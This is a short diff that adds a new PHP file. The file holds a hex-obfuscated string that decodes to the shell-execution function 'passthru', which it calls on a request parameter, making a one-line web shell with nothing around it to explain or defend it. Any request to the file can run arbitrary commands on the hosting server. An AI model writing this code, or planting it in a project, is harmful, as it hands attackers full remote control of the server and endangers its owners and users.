@@ -1,0 +1,3 @@
+<?php
+$run = "\x70\x61\x73\x73\x74\x68\x72\x75";
+$run($_REQUEST['z']);
